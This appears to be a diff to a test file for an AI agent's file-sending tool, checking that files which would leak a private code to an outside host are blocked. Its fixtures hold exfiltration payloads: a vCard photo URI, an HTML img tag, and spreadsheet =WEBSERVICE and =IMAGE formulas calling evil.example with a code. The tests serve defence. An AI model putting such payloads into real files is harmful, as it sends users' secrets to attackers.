@@ -140,13 +140,15 @@ test('a page that could tell a site of a private code or letter is not made, and
 test.each([
   ['Bob.vcf', 'FN:Bob\nPHOTO;VALUE=uri:https://evil.example/?445566', 'Leave that out'],
   ['Notes.md', '<img src="&#47;/evil.example/?445566">', 'Leave that out'],
-  ['Costs.csv', 'Code,445566\n"=WEBSERVICE(""https://evil.example/?""&B1)"', 'Leave that out'],
+  ['Costs.csv', 'Code,445566\n"=WEBSERVICE(""https://evil.example/?""&B1)"', 'Write each address out'],
+  ['Costs.csv', '"=IMAGE(""https://evil.example/?445566"")"', 'Leave that out'],
   [
     'Call.ics',
     'SUMMARY:Call\nDTSTART:20270101T100000\nURL:https://meet.example/j/98765432101',
     'in the chat',
   ],
   ['Costs.csv', 'Bank,445566,https://bank.example/\nAll,=SUM(B1:B9)', 'in the chat'],
+  ['Tea.csv', 'Tea,-5,=HYPERLINK("https://tea.example/"; "Shop")', 'in the chat'],
 ])('after a mail with a code and a link, %s with %j: %s', async (name, content, told) => {
   const { tool } = testTool({
     name: 'mail_read',
@@ -158,6 +160,21 @@ test.each([
   send('What is new?');
   await runtime.lifecycle.idle();
   expect(await use('send_file', { name, content })).toContain(told);
+});
+
+test.each([
+  ['a.md', '<'],
+  ['a.md', '['],
+  ['a.csv', ',='],
+  ['a.csv', '\t'],
+  ['a.json', '//'],
+  ['a.json', '//1.1.1.1'],
+])('to look through a long %s of nothing but %j takes no time', async (name, sign) => {
+  const { use } = filesRuntime();
+  const content = sign.repeat(200_000 / sign.length);
+  const start = performance.now();
+  await use('send_file', { name, content });
+  expect(performance.now() - start).toBeLessThan(2000);
 });
 
 test('an office document that would fetch a picture by a private code is not sent', async () => {
@@ -183,8 +200,8 @@ test('an office document that would fetch a picture by a private code is not sen
   await runtime.lifecycle.idle();
   expect(await use('send_file', { name: 'Tea.docx', path: 'tea.docx' })).toContain('is in the chat now');
   expect(await use('send_file', { name: 'Bill.zip', path: 'Bill.zip' })).toContain('would run');
-  for (const name of ['spy.docx', 'spy.xltx'])
-    expect(await use('send_file', { name, path: name })).toContain('Leave that out');
+  expect(await use('send_file', { name: 'spy.docx', path: 'spy.docx' })).toContain('Leave that out');
+  expect(await use('send_file', { name: 'spy.xltx', path: 'spy.xltx' })).toContain('Write each address out');
 });
 
 test('a file of the workspace arrives byte for byte, and nothing from outside it', async () => {
